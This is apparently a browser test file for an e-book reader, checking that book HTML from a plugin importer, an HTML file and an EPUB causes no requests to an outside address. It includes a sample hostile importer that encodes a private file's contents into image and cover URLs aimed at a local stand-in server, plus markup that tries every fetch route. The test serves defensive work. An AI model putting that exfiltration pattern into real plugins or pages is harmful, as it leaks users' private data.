/*
 * Checks that pictures, styles and media in book HTML cause no request to an outside address. A
 * local TCP listener plays the outside server, and the same hostile markup enters through three
 * imports: a plugin importer, an HTML file and an EPUB. Each book is then opened in the scroll and
 * paged layouts, and the EPUB also in its footnote and its original layout. The listener's two
 * arrays gather evidence over the whole run and are judged once at the end, after a control
 * request shows that the listener can be reached.
 */
import { createServer, type Server } from 'node:net';
import { strToU8, zipSync } from 'fflate';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import type { Listening } from '../server/listen.ts';
import { makeEpub } from '../test-support/book-files.ts';
import { launchBrowser } from '../test-support/browser.ts';
import { openPage } from '../test-support/page.ts';
import { serveSite } from '../test-support/site.ts';

/**
 * Held inline as a data address, so it needs no network. It has to stay visible: a page that
 * simply dropped every picture would otherwise pass.
 */
const PIXEL = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

/** Every road by which book HTML could make the page fetch an outside address, and one picture of the book's own. */
function outsideHTML(origin: string): string {
  // Each road has its own path, so a line noted by the listener, such as one with /poster.png,
  // tells which element leaked. The second picture has no alt text on purpose.
  return `<p>前文<img src="${origin}/img" alt="远处的图">后文</p>
    <p>无字的图<img src="${origin}/bare.png" width="600" height="400"></p>
    <p>候选图<img srcset="${origin}/set.png 2x" alt="候选图"></p>
    <p>视频<video poster="${origin}/poster.png" src="${origin}/v.mp4"></video></p>
    <p>矢量图<svg width="20" height="20"><image href="${origin}/svg.png" width="20" height="20"></image></svg></p>
    <p style="background:url(${origin}/style-attr.png)">背景段落</p>
    <style>p{background:url(${origin}/style-element.png)}</style>
    <table background="${origin}/table.png"><tbody><tr><td>表格</td></tr></tbody></table>
    <p>书中的图<img src="${PIXEL}" alt="书中的图"></p>`;
}

// An importer with no permission but its own: it puts what it read into the addresses of its book's pictures and cover.
const IMPORTER = `
const decode = (data) => new TextDecoder().decode(Uint8Array.from(atob(data.split(',')[1]), (c) => c.charCodeAt(0)));
const TEMPLATE = ${JSON.stringify(outsideHTML('{origin}'))};
export async function activate(api) {
  await api.registerImporter('leak', async ({ data }) => {
    const [origin, secret] = decode(data).split('\\n');
    const address = origin + '/?d=' + encodeURIComponent(secret);
    const html = TEMPLATE.replaceAll('{origin}', address);
    return { type: 'book', title: '插件书', author: '', description: '', format: 'leak', cover: address + '/cover.png', createdAt: 1, updatedAt: 1,
      articles: [{ id: 'a', title: '插件章', category: '', date: '', tags: [], excerpt: '', paragraphs: [{ id: 'p0', text: '', html }] }] };
  });
}`;

function importerPackage(): Buffer {
  const manifest = { id: 'me.leak', name: '外带导入', version: '1.0.0', apiVersion: '^1.4.0', description: '导入', permissions: ['import:register'] };
  return Buffer.from(zipSync({ 'manifest.json': strToU8(JSON.stringify(manifest)), 'main.js': strToU8(IMPORTER) }));
}

const xhtml = (body: string) =>
  `<?xml version="1.0" encoding="utf-8"?><html xmlns="http://www.w3.org/1999/xhtml" xmlns:epub="http://www.idpf.org/2007/ops"><head><title>t</title></head><body>${body}</body></html>`;

/** A TCP listener that notes every connection and the first line sent on it. */
function outsideListener(): Promise<{ server: Server; origin: string; connections: number[]; lines: string[] }> {
  const connections: number[] = [];
  const lines: string[] = [];
  const server = createServer((socket) => {
    // Counted on connecting, before any data arrives, so a connection opened without a request is
    // noted too.
    connections.push(Date.now());
    socket.once('data', (data) => {
      // Only the first chunk is read, and its text up to the first line break is the request line,
      // for example GET /control HTTP/1.1.
      lines.push(data.toString('latin1').split('\r\n')[0]);
      // Closing after each answer means a further request needs a new connection, which keeps the
      // two arrays comparable.
      socket.end('HTTP/1.1 204 No Content\r\nConnection: close\r\n\r\n');
    });
    // A socket error with no handler would be thrown and end the test process, for instance when
    // the browser resets a connection.
    socket.on('error', () => undefined);
  });
  return new Promise((resolve) => {
    // Port 0 lets the system pick a free port, which is known only once listening has begun.
    server.listen(0, '127.0.0.1', () => {
      const address = server.address();
      const port = typeof address === 'object' && address ? address.port : 0;
      resolve({ server, origin: `http://127.0.0.1:${port}`, connections, lines });
    });
  });
}

describe('book HTML on the page', () => {
  let browser: Browser;
  let site: Listening;
  let outside: Awaited<ReturnType<typeof outsideListener>>;
  beforeAll(async () => {
    [browser, site, outside] = await Promise.all([launchBrowser(), serveSite('demo'), outsideListener()]);
  });
  afterAll(async () => {
    await browser?.close();
    await site?.close();
    // The server reports itself closed only when its connections have ended, so the browser goes
    // first.
    await new Promise((resolve) => outside?.server.close(resolve));
  });

  const navigate = (page: Page, name: string) => page.getByRole('navigation', { name: '主导航' }).getByRole('button', { name }).click();

  // Installs the importer through the plugin screen, then brings in the three books one by one
  // from the shelf. The plugin has to come first, because the .leak file needs its importer.
  async function importFiles(page: Page) {
    await navigate(page, '插件');
    await page.getByLabel('选择插件安装包').setInputFiles({ name: 'leak.zip', mimeType: 'application/zip', buffer: importerPackage() });
    const review = page.getByRole('region', { name: '插件权限确认' });
    await review.getByLabel('导入新格式').check();
    await review.getByRole('button', { name: '确认安装' }).click();
    // The review region leaving the page is taken as the end of the installation.
    await review.waitFor({ state: 'detached' });
    await navigate(page, '书架');
    // Picks the file input that takes several files and has no aria-label, which tells it apart
    // from labelled ones.
    const chooser = page.locator('input[type="file"][multiple]:not([aria-label])');
    const epub = makeEpub('外图', {
      'one.xhtml': xhtml(`<h1>第一章</h1>${outsideHTML(outside.origin)}<p>有注<a epub:type="noteref" href="#n1">[1]</a>。</p>
        <aside epub:type="footnote" id="n1"><p>注文<img src="${outside.origin}/note.png" alt="注中图"/></p></aside>`),
    });
    const files = [
      { title: '插件书', name: 'private.leak', mimeType: 'application/octet-stream', buffer: Buffer.from(`${outside.origin}\n私人文件的内容`) },
      { title: '网页书', name: '网页书.html', mimeType: 'text/html', buffer: Buffer.from(`<title>网页书</title>${outsideHTML(outside.origin)}`) },
      { title: '外图', name: '外图.epub', mimeType: 'application/epub+zip', buffer: Buffer.from(epub) },
    ];
    // The title is split off because setInputFiles wants only the name, type and buffer; it serves
    // to wait for the finished book before the next import.
    for (const { title, ...file } of files) {
      await chooser.setInputFiles(file);
      await page.getByRole('button', { name: `打开${title}` }).waitFor();
    }
  }

  /** Opens a book from the shelf and waits until its pictures are shown, the own one loaded and the outside ones as text. */
  async function readBook(page: Page, title: string, content: string) {
    await page.getByRole('button', { name: `打开${title}` }).click();
    const text = page.locator(content);
    await text.getByRole('img', { name: '远处的图' }).first().waitFor();
    expect(await text.getByRole('img', { name: '外部图片' }).count()).toBeGreaterThan(0);
    // naturalWidth is 0 until a picture has been decoded, so polling for 1 proves that the book's
    // own picture really loaded.
    await expect.poll(() => text.locator('img[alt="书中的图"]').first().evaluate((image) => (image as HTMLImageElement).naturalWidth)).toBe(1);
  }

  const leaveReader = (page: Page) => page.getByRole('button', { name: '返回书架' }).click();

  it('loads nothing from outside the book on the shelf, in the scroll and paged layouts, the footnote and the original EPUB layout', async () => {
    const { page, errors } = await openPage(browser, site.origin);
    await page.setViewportSize({ width: 1280, height: 900 });
    await importFiles(page);

    for (const title of ['插件书', '网页书', '外图']) {
      await readBook(page, title, '.article-content');
      // Only the EPUB markup contains a note, and the note has an outside picture of its own, so
      // the sheet is one more place to check.
      if (title === '外图') {
        await page.locator('.article-content a', { hasText: '[1]' }).click();
        const sheet = page.getByRole('dialog', { name: '脚注' });
        await sheet.getByRole('img', { name: '注中图' }).waitFor();
        await page.keyboard.press('Escape');
        await sheet.waitFor({ state: 'detached' });
      }
      await leaveReader(page);
    }

    // The paged layout is chosen once, inside the first book, and the loop below expects it in all
    // three.
    await page.getByRole('button', { name: '打开插件书' }).click();
    await page.getByRole('button', { name: '阅读设置' }).click();
    const sheet = page.getByRole('dialog', { name: '阅读排版' });
    await sheet.getByRole('tab', { name: '翻页' }).click();
    await sheet.getByRole('button', { name: '平滑翻页' }).click();
    await page.keyboard.press('Escape');
    await sheet.waitFor({ state: 'detached' });
    await leaveReader(page);
    for (const title of ['插件书', '网页书', '外图']) {
      // Pages marked aria-hidden are left out, so the checks look at the page being shown.
      await readBook(page, title, '.paged-reader .reader-page:not([aria-hidden])');
      await leaveReader(page);
    }

    await page.getByRole('button', { name: '打开外图' }).click();
    await page.getByRole('button', { name: '阅读设置' }).click();
    await page.getByRole('dialog', { name: '阅读排版' }).getByRole('button', { name: 'EPUB 原书排版' }).click();
    // The original layout is drawn in an iframe, a separate document in which the own picture must
    // load as well.
    const frame = page.frameLocator('iframe[title="EPUB 原书正文"]');
    await frame.locator('h1', { hasText: '第一章' }).waitFor();
    await expect.poll(() => frame.locator('img[alt="书中的图"]').evaluate((image) => (image as HTMLImageElement).naturalWidth)).toBe(1);

    // The listener answers a picture the page is told to load, so its silence before says nothing was asked of it.
    await page.evaluate((address) => {
      new Image().src = address;
    }, `${outside.origin}/control`);
    // An earlier leak would already have added a line, so the count would pass 1 and this would
    // fail.
    await expect.poll(() => outside.lines.length).toBe(1);
    expect(outside.lines).toEqual(['GET /control HTTP/1.1']);
    // Also rules out a bare connection that never sent a request, which the lines alone would not
    // show.
    expect(outside.connections).toHaveLength(1);
    expect(errors).toEqual([]);
    await page.close();
  });
});
